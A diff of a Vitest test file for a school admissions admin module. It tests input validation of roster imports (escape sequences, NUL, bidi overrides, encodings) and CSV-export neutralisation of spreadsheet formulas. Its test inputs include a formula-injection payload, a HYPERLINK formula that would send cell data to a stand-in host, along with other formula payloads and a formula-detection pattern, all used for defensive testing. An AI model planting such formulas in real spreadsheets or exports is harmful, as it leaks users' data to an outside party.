@@ -1,5 +1,5 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
-import { existsSync, readFileSync, rmSync } from 'node:fs';
+import { existsSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { addLot, AdminError, exportApproved, EXPORT_COLUMNS, importAdmissions, listApplications } from './admin';
 import { parseCsv } from './csv';
@@ -31,6 +31,10 @@ describe('addLot', () => {
     ['eleven characters', 'LOT20241234', 'School'],
     ['a space inside', 'LOT 2024AB', 'School'],
     ['an empty school name', 'LOT2024ABC', '   '],
+    ['an escape sequence in the school name', 'LOT2024ABC', 'Sunrise \u001b[2J Academy'],
+    ['a NUL in the school name', 'LOT2024ABC', 'Sunrise\u0000'],
+    ['a C1 control in the school name', 'LOT2024ABC', 'Sunrise \u009b Academy'],
+    ['a lost character in the school name', 'LOT2024ABC', 'Sunrise Acad\ufffdmy'],
   ])('refuses %s', (_label, lot, school) => {
     expect(() => addLot(repo, lot, school)).toThrow(AdminError);
     expect(repo.listLots()).toEqual([]);
@@ -58,7 +62,38 @@ describe('importAdmissions', () => {
 
   it('refuses an unknown lot and an overlong number, adding nothing', () => {
     expect(() => importAdmissions(repo, 'NOSUCHLOT1', 'ADM1')).toThrow(/does not exist/);
-    expect(() => importAdmissions(repo, 'LOT2024ABC', `ADM1\n${'X'.repeat(31)}`)).toThrow(/too long/);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', `ADM1\n${'X'.repeat(31)}`)).toThrow(/^Line 2: .* too long/);
+    expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
+  });
+
+  const bom16le = (s: string) => Buffer.concat([Buffer.from([0xff, 0xfe]), Buffer.from(s, 'utf16le')]);
+
+  // Files as a spreadsheet or an editor saves them, written here and read back as bytes.
+  it.each([
+    ['UTF-16 with BOM ("Unicode text", tab-separated)', bom16le('Admission number\tName\r\nadm1\tAmina\r\nÖ-2\tZoë\r\n'), ['ADM1', 'Ö-2']],
+    ['UTF-16 BE with BOM', Buffer.concat([Buffer.from([0xfe, 0xff]), Buffer.from('adm1\nadm2\n', 'utf16le').swap16()]), ['ADM1', 'ADM2']],
+    ['UTF-8 with BOM', Buffer.from('\ufeffadm_no\nÖ-1\n'), ['Ö-1']],
+  ])('reads %s', (_label, bytes, expected) => {
+    const file = join(dir, 'roster.csv');
+    writeFileSync(file, bytes);
+    expect(importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toMatchObject({ added: expected.length });
+    for (const adm of expected) expect(repo.hasAdmission('LOT2024ABC', adm)).toBe(true);
+  });
+
+  it.each([
+    ['UTF-16 without BOM', Buffer.from('ADM1\r\nADM2\r\n', 'utf16le'), /^Line 1 holds NUL bytes/],
+    ['Latin-1', Buffer.from('ADM1\nADM2\nM\xdcLLER-3\n', 'latin1'), /^Line 3 holds bytes that are not UTF-8/],
+    ['an unterminated quote', Buffer.from('ADM1\n"ADM2\nADM3\nADM4\n'), /^Line 2: a quoted cell starts here and is never closed/],
+    ['a closed quote that swallows rows', Buffer.from('ADM1\n"ADM2\nADM3"\n'), /^Line 2: the admission number holds the invisible character U\+000A/],
+    ['an escape sequence', Buffer.from('ADM1\nADM\u001b[31m2\n'), /^Line 2: the admission number holds the invisible character U\+001B/],
+    ['a NUL inside UTF-16 with BOM', bom16le('ADM1\r\nADM\u00002\r\n'), /^Line 2: the admission number holds the invisible character U\+0000/],
+    ['a bidi override', Buffer.from('ADM1\n\u202eADM2\n'), /^Line 2: the admission number holds the invisible character U\+202E/],
+    ['a lost character', Buffer.from('ADM1\n\ufffdADM2\n'), /^Line 2: the admission number holds U\+FFFD/],
+  ])('refuses %s, naming the line and adding nothing', (_label, bytes, message) => {
+    const file = join(dir, 'roster.csv');
+    writeFileSync(file, bytes);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(message);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(/Nothing was imported$/);
     expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
   });
 });
@@ -70,7 +105,7 @@ describe('listApplications and exportApproved', () => {
     const id = repo.unusedApplicationId();
     const outcome = repo.saveApplication(
       id,
-      { lot: 'LOT2024ABC', admNo, name, idNo: `ID-${admNo}`, email: `${admNo}@example.org`, gender: 'Other', phone: '+254, 700 "000"' },
+      { lot: 'LOT2024ABC', admNo, name, idNo: `ID-${admNo}`, email: `${admNo}@example.org`, gender: 'Other', phone: '+254 (700) 000-111' },
       makeSampleJpeg({ size: 64 }),
       `${'a'.repeat(32)}.pdf`,
     );
@@ -109,7 +144,7 @@ describe('listApplications and exportApproved', () => {
     expect([...byId.keys()].sort()).toEqual([first, second].sort());
     expect(byId.get(first)).toMatchObject({
       lot: 'LOT2024ABC', school_name: 'Sunrise; "Academy"', adm_no: 'ADM1', name: tricky, id_no: 'ID-ADM1',
-      gender: 'Other', phone: '+254, 700 "000"', card_file: `${first}.pdf`,
+      gender: 'Other', phone: '+254 (700) 000-111', card_file: `${first}.pdf`,
     });
     expect(byId.get(first)!.approved_at).toMatch(/^\d{4}-\d\d-\d\dT/);
 
@@ -118,5 +153,42 @@ describe('listApplications and exportApproved', () => {
     expect(card).toContain(second);
     expect(card).not.toContain('PREVIEW');
     expect(existsSync(join(out, 'Still Pending.pdf'))).toBe(false);
+  });
+
+  it('makes formulas in the export inert and leaves plain phone numbers readable', async () => {
+    const formulas = ['=HYPERLINK("http://x.test/?"&A1,"Open")', '@SUM(A1:A9)', '+SUM(A1:A9)', '-1+2', '\t=1+1', '\r=1+1'];
+    addLot(repo, 'LOT2024ABC', formulas[2]);
+    const id = repo.unusedApplicationId();
+    repo.saveApplication(
+      id,
+      { lot: 'LOT2024ABC', admNo: 'ADM1', name: formulas[0], idNo: formulas[3], email: formulas[1], gender: formulas[4], phone: '+254 712 345678' },
+      makeSampleJpeg({ size: 64 }),
+      `${'c'.repeat(32)}.pdf`,
+    );
+    repo.approve(id);
+    // The API refuses a phone like this; the export must not trust the database to hold only what the API let in.
+    const other = repo.unusedApplicationId();
+    repo.saveApplication(
+      other,
+      { lot: 'LOT2024ABC', admNo: 'ADM2', name: 'Plain', idNo: '1', email: 'p@example.org', gender: 'Male', phone: formulas[5] },
+      makeSampleJpeg({ size: 64 }),
+      `${'d'.repeat(32)}.pdf`,
+    );
+    repo.approve(other);
+
+    const { csvPath } = await exportApproved(repo, join(dir, 'out'));
+    const text = readFileSync(csvPath, 'utf8');
+    const rows = parseCsv(text).slice(1);
+    const col = (name: (typeof EXPORT_COLUMNS)[number]) => EXPORT_COLUMNS.indexOf(name);
+    expect(rows[0][col('name')]).toBe(`'${formulas[0]}`);
+    expect(rows[0][col('email')]).toBe(`'${formulas[1]}`);
+    expect(rows[0][col('school_name')]).toBe(`'${formulas[2]}`);
+    expect(rows[0][col('id_no')]).toBe(`'${formulas[3]}`);
+    expect(rows[0][col('gender')]).toBe(`'${formulas[4]}`);
+    expect(rows[0][col('phone')]).toBe('+254 712 345678');
+    expect(rows[1][col('phone')]).toBe(`'${formulas[5]}`);
+    // No cell of the file begins with a formula character.
+    for (const row of rows) for (const cell of row) expect(cell).not.toMatch(/^[=@\t\r-]|^\+(?![0-9][0-9 ()-]*$)/);
+    expect(text).toContain(',+254 712 345678,');
   });
 });
